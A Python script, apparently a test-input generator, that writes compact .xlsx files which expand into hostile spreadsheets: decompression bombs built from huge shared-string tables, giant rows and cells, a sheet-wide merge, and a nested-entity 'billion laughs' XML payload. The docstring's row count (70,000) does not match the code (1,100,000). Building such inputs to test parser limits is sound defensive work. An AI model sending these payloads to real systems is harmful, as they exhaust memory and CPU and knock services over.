#!/usr/bin/python3
"""Writes a small ".xlsx" that inflates into a hostile one, streaming, so
that neither this script nor the disk ever holds the inflated parts.

  hostile_sheet.py KIND PATH

KIND is one of
  shared-count   3,000,000 empty shared texts
  shared-chars   1,100 shared texts of 32,767 characters each
  giant-string   one shared text of 100,000,000 characters
  giant-row      one row of 1,000,000 cells
  laughs         a sheet whose document type nests entities ten deep
  rows           70,000 rows of one number each
  merged-sheet   one cell of 1,000 characters merged over the whole sheet
  repeated-text  one shared text of 32,767 characters in 8,192 cells
"""
import sys
import zipfile

WORKBOOK = (b'<?xml version="1.0" encoding="UTF-8"?>'
            b'<workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" '
            b'xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships">'
            b'<sheets><sheet name="S" sheetId="1" r:id="rId1"/></sheets></workbook>')
RELATIONS = (b'<?xml version="1.0" encoding="UTF-8"?>'
             b'<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">'
             b'<Relationship Id="rId1" Target="worksheets/sheet1.xml"/></Relationships>')
SHEET_HEAD = b'<worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData>'
SHEET_TAIL = b'</sheetData></worksheet>'
ONE_CELL = SHEET_HEAD + b'<row r="1"><c r="A1" t="s"><v>0</v></c></row>' + SHEET_TAIL
LAUGHS = (b'<?xml version="1.0"?><!DOCTYPE worksheet [<!ENTITY l0 "ha">' +
          b''.join(b'<!ENTITY l%d "%s">' % (i, (b'&l%d;' % (i - 1)) * 10) for i in range(1, 10)) +
          b']>' + SHEET_HEAD + b'<row r="1"><c r="A1" t="inlineStr"><is><t>&l9;</t></is></c></row>' +
          SHEET_TAIL)


def pieces(head, body, count, tail):
    yield head
    per_batch = max(1, (1 << 20) // len(body))
    for _ in range(count // per_batch):
        yield body * per_batch
    yield body * (count % per_batch)
    yield tail


def shared(items):
    return pieces(b'<sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main">', items[0],
                  items[1], b'</sst>')


def parts(kind):
    if kind == 'shared-count':
        return shared((b'<si/>', 3000000)), [ONE_CELL]
    if kind == 'shared-chars':
        return shared((b'<si><t>' + b'a' * 32767 + b'</t></si>', 1100)), [ONE_CELL]
    if kind == 'giant-string':
        return pieces(b'<sst><si><t>', b'a' * 1000, 100000, b'</t></si></sst>'), [ONE_CELL]
    if kind == 'giant-row':
        return None, pieces(SHEET_HEAD + b'<row r="1">', b'<c><v>1</v></c>', 1000000, b'</row>' + SHEET_TAIL)
    if kind == 'laughs':
        return None, [LAUGHS]
    if kind == 'merged-sheet':
        return None, [SHEET_HEAD + b'<row r="1"><c r="A1" t="inlineStr"><is><t>' + b'a' * 1000 +
                      b'</t></is></c></row></sheetData><mergeCells count="1"><mergeCell ref="A1:XFD1048576"/>'
                      b'</mergeCells></worksheet>']
    if kind == 'repeated-text':
        return (shared((b'<si><t>' + b'a' * 32767 + b'</t></si>', 1)),
                pieces(SHEET_HEAD, b'<row>' + b'<c t="s"><v>0</v></c>' * 256 + b'</row>', 32, SHEET_TAIL))
    if kind == 'rows':
        return None, pieces(SHEET_HEAD, b'<row><c><v>1</v></c></row>', 1100000, SHEET_TAIL)
    raise SystemExit('unknown kind: ' + kind)


def write(archive, name, chunks):
    with archive.open(name, 'w', force_zip64=True) as entry:
        for chunk in chunks:
            entry.write(chunk)


def main():
    strings, sheet = parts(sys.argv[1])
    with zipfile.ZipFile(sys.argv[2], 'w', zipfile.ZIP_DEFLATED) as archive:
        write(archive, 'xl/workbook.xml', [WORKBOOK])
        write(archive, 'xl/_rels/workbook.xml.rels', [RELATIONS])
        if strings:
            write(archive, 'xl/sharedStrings.xml', strings)
        write(archive, 'xl/worksheets/sheet1.xml', sheet)


main()
